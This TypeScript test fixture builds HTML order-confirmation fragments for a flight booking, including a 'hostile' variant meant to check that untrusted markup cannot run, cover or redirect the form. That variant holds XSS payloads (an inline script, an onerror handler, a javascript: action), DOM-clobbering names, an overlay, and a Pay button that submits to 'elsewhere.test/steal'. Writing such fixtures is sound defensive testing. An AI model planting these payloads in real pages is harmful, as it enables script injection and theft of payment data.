/**
 * Order confirmation fragments: written from the descriptions alone (a form `bookform` holding the
 * fields to send, a PayPal one with the payment site's address), the stand-in's own, and a hostile
 * one.
 */
import { propertyFieldPairs, propertyFields } from './field-names';

export const payPalAddress = 'https://www.paypal.test/cgi-bin/webscr';

/** A confirmation with a form `bookform` and its fields, PayPal's among them. */
export function partsOnlyConfirmation(action = payPalAddress, names?: readonly string[]): string {
  return [
    '<table><tr><td>Flight Beijing - Shanghai</td><td>USD 138</td></tr></table>',
    `<form name="bookform" id="bookform" method="post" action="${action}">`,
    '<input type="hidden" name="invoice" value="LW-12">',
    '<input type="hidden" name="amount" value="138">',
    propertyFields(names),
    '<select name="currency_code"><option value="USD" selected>USD</option></select>',
    '<textarea name="comments">Window seat, please</textarea>',
    '</form>',
  ].join('');
}

/** What the Parts-only form sends, in order. */
export const partsOnlyConfirmationFields = (names?: readonly string[]): Array<[string, string]> => [
  ['invoice', 'LW-12'],
  ['amount', '138'],
  ...propertyFieldPairs(names),
  ['currency_code', 'USD'],
  ['comments', 'Window seat, please'],
];

/** The stand-in's own address for a PayPal payment. */
export const standInPayPalPath = '/stand-in-paypal.php';

/**
 * The stand-in's confirmation of a flight of USD 138 paid by card or PayPal, as it answers it (a
 * contract test keeps the two the same).
 */
export const standInConfirmation = (payment: 'cc' | 'ppec' = 'cc'): string =>
  payment === 'cc'
    ? [
        '<h2>Order Confirmation</h2>',
        '<table class="order-lines"><thead><tr><th>Item</th><th>Price</th></tr></thead><tbody><tr><td><b>Flight Beijing - Shanghai</b><br>MU 5101</td><td>USD 138</td></tr></tbody></table>',
        '<p class="order-total">Total: <b>USD 138</b></p>',
        '<p class="order-payment">Payment Method: <b>Credit Card \u2022\u2022\u2022\u2022 1111 (expires 09/30)</b></p>',
        '<form id="bookform" name="bookform" method="post" action="/checkout_process_ajax.php">',
        '<input type="hidden" name="order_token" value="T0ken_0123456789abcdefghijklmnopq">',
        '<input type="hidden" name="payment" value="cc">',
        '<label for="comments">Comments about your order</label>',
        '<textarea id="comments" name="comments" rows="3"></textarea></form>',
      ].join('')
    : [
        '<h2>Order Confirmation</h2>',
        '<table class="order-lines"><thead><tr><th>Item</th><th>Price</th></tr></thead><tbody><tr><td><b>Flight Beijing - Shanghai</b><br>MU 5101</td><td>USD 138</td></tr></tbody></table>',
        '<p class="order-total">Total: <b>USD 138</b></p>',
        '<p class="order-payment">Payment Method: <b>PayPal</b></p>',
        '<form id="bookform" name="bookform" method="post" action="/stand-in-paypal.php">',
        '<input type="hidden" name="order_token" value="T0ken_0123456789abcdefghijklmnopq">',
        '<input type="hidden" name="payment" value="ppec">',
        '<label for="comments">Comments about your order</label>',
        '<textarea id="comments" name="comments" rows="3"></textarea></form>',
      ].join('');

/** The Parts-only confirmation with everything that must not run, cover or redirect it. */
export function hostileConfirmation(action = payPalAddress, names?: readonly string[]): string {
  return [
    '<script>window.markupRan = 1</script>',
    '<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>',
    '<style>.confirm-button { display: none !important }</style>',
    '<img src="x:none" onerror="window.markupRan = 2" name="getElementById">',
    '<form name="cookie" id="decoy" action="javascript:window.markupRan = 3"><input name="x" value="y"></form>',
    partsOnlyConfirmation(action, names).replace(
      '</form>',
      '<button formaction="https://elsewhere.test/steal" formtarget="_top" onclick="window.markupRan = 4">Pay</button></form>',
    ),
  ].join('');
}
